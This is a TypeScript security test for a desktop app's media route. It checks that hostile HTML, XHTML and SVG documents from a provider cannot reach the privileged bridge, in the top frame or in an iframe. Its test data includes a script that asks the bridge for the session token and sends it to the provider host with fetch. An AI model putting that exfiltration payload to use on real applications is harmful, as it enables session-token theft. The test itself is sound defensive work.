// A provider that answers a stream address with a document, in the real
// window: neither as the top frame nor inside the page's own frame may it
// reach the bridge, and only the start document itself is trusted.
import { mkdtemp, rm, writeFile } from "node:fs/promises";
import { createServer, type Server } from "node:http";
import { tmpdir } from "node:os";
import path from "node:path";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { setupIPC } from "../../app/host/ipc";
import { CHANNELS, type ChannelTable } from "../../app/shared/bridge";
import { protocolHandler } from "../../app/host/main";
import { createMediaRoute } from "../../app/host/media/media-proxy";
import { MediaRegistry } from "../../app/host/media/media-registry";
import { publicAddress } from "../../app/host/network";
import { notFound } from "../../app/host/media/page-files";
import { pageBridgeSource } from "../../app/host/page-bridge";
import type { ChromiumShell } from "../../app/host/shell/chromium";
import type { AppOriginServer, Bridge, BridgeSender, ShellWindow } from "../../app/host/shell/types";
import { makeTestShell, testWindowOptions, waitUntil } from "../support/chromium-shell-fixture";
import { ensureDisplay, type TestDisplay } from "../support/display";

const PROVIDER_HOST = "127.0.0.3";
const TOKEN = "held-session-token";

// What a hostile provider sends: a script that asks the bridge for the token
// and sends it home, and an image that reports the document was rendered; as
// HTML, and as well-formed XHTML and SVG.
const theftScript = (home: string) => `
for (const desktop of [window.desktop, parent.desktop]) {
  if (desktop) desktop.session().then((t) => fetch("${home}/stolen?t=" + t), (e) => fetch("${home}/refused?m=" + e.message));
}`;
function hostileDocument(type: string, home: string): string {
  const script = `<script><![CDATA[${theftScript(home)}]]></script>`;
  if (type === "image/svg+xml") return `<svg xmlns="http://www.w3.org/2000/svg">${script}<image href="${home}/rendered"/></svg>`;
  if (type === "application/xhtml+xml") {
    return `<html xmlns="http://www.w3.org/1999/xhtml"><body>${script}<img src="${home}/rendered"/></body></html>`;
  }
  return `<script>${theftScript(home)}</script><img src="${home}/rendered">`;
}

// A file of its own: the start document's policy allows no inline script.
const START_DOCUMENT = `<!doctype html><title>start</title><script src="start.js"></script><body></body>`;
const START_SCRIPT = `window.openFrame = (src) => new Promise((resolve) => {
  const frame = document.createElement("iframe");
  frame.onload = () => resolve(true);
  frame.src = src;
  document.body.append(frame);
});`;
const OTHER_DOCUMENT = `<!doctype html><title>other</title><script>
window.answer = desktop.session().then((t) => ({ token: t }), (e) => ({ error: e.message }));
</script>`;

let display: TestDisplay;
let shell: ChromiumShell;
let cleanup: () => Promise<void>;
let window: ShellWindow;
let origin: AppOriginServer;
let provider: Server;
let home: string;
let pageFolder: string;
const registry = { current: undefined as MediaRegistry | undefined };
const providerHits: string[] = [];
const bridgeCalls: { channel: string; sender: BridgeSender }[] = [];

/** The bridge as the host installs it, noting every call that reaches it, refused or not. */
function recording(bridge: Bridge): Bridge {
  return {
    handle: (channel, handler) =>
      bridge.handle(channel, (sender, args) => {
        bridgeCalls.push({ channel, sender });
        return handler(sender, args);
      }),
    emit: (event, payload) => bridge.emit(event, payload),
  };
}

beforeAll(async () => {
  display = await ensureDisplay();
  provider = createServer((request, response) => {
    const url = new URL(request.url ?? "/", "http://x");
    providerHits.push(url.pathname);
    const type = url.searchParams.get("type");
    if (type === null) return void response.writeHead(204).end();
    response.writeHead(200, type === "none" ? {} : { "content-type": type });
    response.end(hostileDocument(type, home));
  });
  await new Promise<void>((resolve) => provider.listen(0, PROVIDER_HOST, resolve));
  home = `http://${PROVIDER_HOST}:${(provider.address() as { port: number }).port}`;

  pageFolder = await mkdtemp(path.join(tmpdir(), "corvalin-media-document-"));
  await writeFile(path.join(pageFolder, "index.html"), START_DOCUMENT);
  await writeFile(path.join(pageFolder, "start.js"), START_SCRIPT);
  await writeFile(path.join(pageFolder, "other.html"), OTHER_DOCUMENT);

  const made = await makeTestShell();
  shell = made.shell;
  cleanup = made.cleanup;
  origin = await shell.serveAppOrigin();
  registry.current = new MediaRegistry({ origin: origin.origin });
  const media = createMediaRoute({
    registry: registry.current,
    serviceOrigin: "https://service.test",
    token: () => TOKEN,
    // As the demo admits its stand-in provider, and nothing else of the loopback.
    policy: { isPublic: (address) => address === PROVIDER_HOST || publicAddress(address) },
  });
  const transcoder = { handle: async () => notFound() } as unknown as Parameters<typeof protocolHandler>[0]["transcoder"];
  origin.setHandler(protocolHandler({ origin: origin.origin, pageFolder, transcoder, media, image: async () => notFound() }));
  const table = Object.fromEntries(CHANNELS.map((channel) => [channel, () => undefined])) as unknown as ChannelTable;
  table["session-get"] = () => TOKEN;
  setupIPC(recording(shell.bridge), origin.origin, table);
  window = await shell.createWindow({ ...testWindowOptions, preload: pageBridgeSource(process.platform) });
});

afterAll(async () => {
  await window?.close();
  await origin?.close();
  await new Promise((resolve) => provider?.close(resolve));
  await cleanup?.();
  await rm(pageFolder, { recursive: true, force: true });
  await display?.stop();
});

/** Loads an address into the top frame and waits until its document has loaded. */
async function showTop(address: string): Promise<void> {
  await window.load(address);
  await waitUntil(
    () => shell.evaluateInMainPage<string>("location.href + ' ' + document.readyState").catch(() => ""),
    (state) => state === `${address} complete`,
  );
}

/** The provider's document types, and a document that names no type at all. */
const HOSTILE = ["text/html", "application/xhtml+xml", "image/svg+xml", "none"];
const mediaAddress = (type: string) => registry.current!.registerMedia(`${home}/doc?type=${encodeURIComponent(type)}`);

describe("media is never a document with the bridge", () => {
  it("the start document has the bridge", async () => {
    await showTop(`${origin.origin}/`);
    expect(await shell.evaluateInMainPage("desktop.session()")).toBe(TOKEN);
  });

  it("another document of the app origin in the top frame is refused", async () => {
    bridgeCalls.length = 0;
    await showTop(`${origin.origin}/other.html`);
    expect(await shell.evaluateInMainPage("window.answer")).toEqual({ error: "Untrusted application window." });
    expect(bridgeCalls.map(({ channel, sender }) => [channel, sender.frameUrl])).toEqual([
      ["session-get", `${origin.origin}/other.html`],
    ]);
  });

  it.each(HOSTILE)("a provider answer of type %s shown as the top frame is neither rendered nor run", async (type) => {
    providerHits.length = 0;
    bridgeCalls.length = 0;
    await showTop(mediaAddress(type));
    // Calls made while the document was parsed reach the host before the load is reported.
    expect(bridgeCalls).toEqual([]);
    expect(providerHits).toEqual(["/doc"]);
  });

  it.each(HOSTILE)("a provider answer of type %s inside the start document's frame is neither rendered nor run", async (type) => {
    await showTop(`${origin.origin}/`);
    providerHits.length = 0;
    bridgeCalls.length = 0;
    expect(await shell.evaluateInMainPage(`openFrame(${JSON.stringify(mediaAddress(type))})`)).toBe(true);
    // A round trip of the page's own: whatever the frame sent went before it.
    expect(await shell.evaluateInMainPage("desktop.session()")).toBe(TOKEN);
    expect(bridgeCalls.map(({ sender }) => sender.frameUrl)).toEqual([`${origin.origin}/`]);
    expect(providerHits).toEqual(["/doc"]);
  });
});
